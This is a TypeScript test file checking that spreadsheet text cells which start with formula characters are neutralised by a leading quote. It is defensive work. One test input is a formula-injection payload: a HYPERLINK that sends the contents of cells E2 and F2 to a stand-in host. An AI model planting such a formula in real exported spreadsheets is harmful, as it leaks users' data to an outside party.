import { describe, expect, it } from "vitest";
import { castText, inertText } from "./cells.ts";

describe("a text cell", () => {
  it.each([
    // What a spreadsheet would run gets a leading quote.
    ['=HYPERLINK("http://x/?v="&E2&F2,"Cliquer")', `'=HYPERLINK("http://x/?v="&E2&F2,"Cliquer")`],
    ["+33 6 12", "'+33 6 12"],
    ["+1", "'+1"],
    ["-1+2", "'-1+2"],
    ["-A1", "'-A1"],
    ["- manger mieux", "'- manger mieux"],
    ["-", "'-"],
    ["@SUM(A1:A9)", "'@SUM(A1:A9)"],
    ["\t=1+1", "'\t=1+1"],
    ["\r=1+1", "'\r=1+1"],
    ["\uFF1D1+1", "'\uFF1D1+1"],
    ["\uFF20SUM(A1)", "'\uFF20SUM(A1)"],
    // A number written as text is no formula, nor is a formula character further in.
    ["-3", "-3"],
    ["-0.5", "-0.5"],
    ["-0,5", "-0,5"],
    ["-1e-7", "-1e-7"],
    ["BAC+2", "BAC+2"],
    ["a=b", "a=b"],
    [" =1+1", " =1+1"],
    ["'déjà cité", "'déjà cité"],
    ["Santé ( Sciences, personnel médical…)", "Santé ( Sciences, personnel médical…)"],
    ["", ""],
  ])("%j is written %j", (text, written) => {
    expect(inertText(text)).toBe(written);
  });

  it("is quoted when it was changed, so the quote stays inside it", () => {
    expect(castText("=1+1")).toEqual({ value: "'=1+1", quoted: true });
    expect(castText("BAC+2")).toBe("BAC+2");
  });
});
